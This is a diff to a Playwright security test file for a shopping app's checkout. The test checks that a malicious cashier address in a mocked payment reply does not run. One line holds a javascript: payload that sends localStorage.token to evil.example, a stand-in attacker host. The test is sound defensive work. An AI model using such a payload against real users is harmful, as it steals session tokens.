@@ -1,7 +1,7 @@
 // What an attacker can put in front of a member: script in server HTML, a cashier address that runs
 // script, a member-uploaded page shown in the web view, a form opened from a bare shared link.
 import type { Page } from '@playwright/test'
-import { buyFromGoods, callsTo, expect, openRoute, routeOf, SECOND_SYSTEM, signIn, STAND_IN, STRAIGHT_TO_CHECKOUT, test, toast } from './fixtures'
+import { buyFromGoods, callsTo, expect, openRoute, routeOf, SECOND_SYSTEM, signIn, STAND_IN, STRAIGHT_TO_CHECKOUT, test, toast, submitOrder } from './fixtures'
 
 const OWN_HOSTS = new Set([new URL(STAND_IN).host, new URL(SECOND_SYSTEM).host])
 
@@ -87,13 +87,12 @@ test.describe('outside addresses', () => {
       general_setting: { ...STRAIGHT_TO_CHECKOUT.general_setting, is_enable_app_money_pay: true, is_enable_app_joinpay_zfb: true, is_enable_app_zfb_direct: true },
     })
     await expect.poll(async () => (await callsTo(standIn, '/api/order/order/query/')).length).toBeGreaterThanOrEqual(2)
-    await expect.poll(() => page.locator('.buy__submit').getAttribute('disabled')).toBeNull()
     await standIn.switchReply('POST', '/api/order/order/', {
       kind: 'body',
       body: { code: 0, msg: 'ok', data: null, order_id: 9001, is_combined_order: false, wxpay: { rc_Result: "javascript:document.title='pwned';fetch('https://evil.example/?'+localStorage.token)" } },
     })
     const seen = watch(page)
-    await page.locator('.buy__submit').click()
+    await submitOrder(page, standIn)
     await page.locator('.buy__confirm .buy__dialog-ok').click()
     await expect(toast(page, '支付失败')).toBeVisible()
     await page.waitForTimeout(500)
